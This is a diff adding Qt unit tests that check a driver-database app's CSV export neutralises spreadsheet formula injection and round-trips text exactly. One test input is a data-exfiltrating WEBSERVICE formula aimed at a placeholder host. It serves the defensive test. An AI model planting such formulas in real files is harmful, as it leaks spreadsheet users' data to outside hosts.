@@ -850,6 +850,86 @@ private slots:
         QCOMPARE(r.measured_by, QStringLiteral("me"));
         QCOMPARE(r.notes, QStringLiteral("  kept  "));
     }
+    // A text a spreadsheet would run as a formula is written with a single
+    // quote in front, and reading takes exactly that quote off again. A text
+    // that begins with quotes before such a character gets one more, so
+    // every text comes back as it was.
+    void formulaTextsAreWrittenAsText_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("equals") << "=WEBSERVICE(\"http://x.invalid/?\"&A1)"
+                                << "\"'=WEBSERVICE(\"\"http://x.invalid/?\"\"&A1)\"";
+        QTest::newRow("plus") << "+1+2"
+                              << "'+1+2";
+        QTest::newRow("minus") << "-2+3"
+                               << "'-2+3";
+        QTest::newRow("at") << "@SUM(A1:A9)"
+                            << "'@SUM(A1:A9)";
+        QTest::newRow("tab") << "\t=1"
+                             << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1"
+                                         << "\"'\r=1\"";
+        QTest::newRow("a quote before a formula gets one more") << "'=1"
+                                                                << "''=1";
+        QTest::newRow("quotes before a formula get one more") << "''-1"
+                                                              << "'''-1";
+        QTest::newRow("a quote before text stays alone") << "'80s cone"
+                                                         << "'80s cone";
+        QTest::newRow("quotes alone") << "''"
+                                      << "''";
+        QTest::newRow("formula characters later are text") << "a=b-c"
+                                                           << "a=b-c";
+        QTest::newRow("a blank first is text") << " =1"
+                                               << " =1";
+        QTest::newRow("empty") << ""
+                               << "";
+    }
+    void formulaTextsAreWrittenAsText()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, written);
+        QCOMPARE(csvTextField(text), written);
+        const QList<QStringList> rows = ::parseCsvRows(written + QStringLiteral(",end"));
+        QCOMPARE(rows.size(), 1);
+        QCOMPARE(csvTextFromField(rows.first().first()), text);
+
+        // Every text column, through a whole file; numbers stay numbers.
+        DriverRecord r = richRecord(0);
+        r.notes = text;
+        r.measured_by = text.trimmed().isEmpty() ? QStringLiteral("me") : text.trimmed();
+        r.model = QStringLiteral("-") + text.trimmed();
+        r.f3 = -1.5;
+        const QString csv = driversToCsv({r});
+        const QList<QStringList> cells = ::parseCsvRows(csv);
+        QCOMPARE(cells.at(1).at(2), QStringLiteral("'-") + text.trimmed());
+        QCOMPARE(cells.at(1).at(14), QStringLiteral("-1.5"));
+        const CsvImportResult read = ::parseDriversCsv(csv);
+        QCOMPARE(read.drivers.size(), 1);
+        QCOMPARE(read.drivers.first().notes, r.notes);
+        QCOMPARE(read.drivers.first().measured_by, r.measured_by);
+        QCOMPARE(read.drivers.first().model, r.model);
+    }
+
+    // A file from elsewhere: exactly one quote comes off a text cell that
+    // quotes a formula; other cells are read as they stand.
+    void quotedFormulasFromSpreadsheets()
+    {
+        const CsvImportResult result =
+            ::parseDriversCsv(QStringLiteral("make,model,Re,fs,Qts,measured_by,notes\n"
+                                             "'=A1,''+B,6,40,0.4,'@me,'-note\n"
+                                             "'Acme,'5,6,'41,0.4, '=x,'\n"));
+        QCOMPARE(result.drivers.size(), 1);
+        const DriverRecord& r = result.drivers.first();
+        QCOMPARE(r.make, QStringLiteral("=A1"));
+        QCOMPARE(r.model, QStringLiteral("'+B"));
+        QCOMPARE(r.measured_by, QStringLiteral("@me"));
+        QCOMPARE(r.notes, QStringLiteral("-note"));
+        // A quoted number is not a number: the row has no fs.
+        QCOMPARE(result.skipped.size(), 1);
+        QCOMPARE(result.skipped.first().reason, QStringLiteral("fs \"'41\" could not be read"));
+    }
+
     // A file that is not UTF-8 (a spreadsheet's plain CSV is Windows-1252)
     // is read as Windows-1252, and the first line that is not UTF-8 is
     // named; no character becomes a replacement character. A UTF-8 file, a
